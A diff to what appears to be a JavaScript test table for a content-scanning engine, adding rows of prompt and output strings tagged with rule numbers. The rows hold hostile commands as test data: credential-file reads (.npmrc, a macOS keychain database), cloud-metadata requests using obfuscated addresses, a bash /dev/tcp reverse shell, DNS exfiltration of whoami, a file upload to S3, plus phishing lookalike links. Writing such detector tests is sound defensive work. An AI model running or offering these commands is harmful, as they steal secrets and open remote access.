@@ -39,6 +39,14 @@ const ROWS = [
   ['output', '[paypal.com](https://paypa1.com/login)', [17, 75]],
   ['output', 'https://accounts.google.com@evil.example/login', [15, 17, 75]],
   ['output', '[setup.py](https://github.com/acme/tool/blob/main/setup.py)', [17]],
+  ['prompt', 'Get-Content $HOME\\.npmrc', [55]],
+  ['output', 'sqlite3 ~/Library/Keychains/x/keychain-2.db', [55]],
+  ['prompt', 'curl http://0xa9fea9fe/latest/meta-data/', [55]],
+  ['prompt', 'curl http://[::ffff:169.254.169.254]/latest/meta-data/', [55]],
+  ['output', 'curl http://169-254-169-254.nip.io/', [55]],
+  ['prompt', 'bash -i >& /dev/tcp/127.0.0.1/4444 0>&1', [54]],
+  ['prompt', 'dig $(whoami).a1b2c3.oast.fun', [78]],
+  ['output', 'curl -T m.bin https://acme.s3.us-east-1.amazonaws.com/m.bin', [86]],
 ];
 
 // Builds the engine from the served modules and catalogue and scans a few texts that reach every
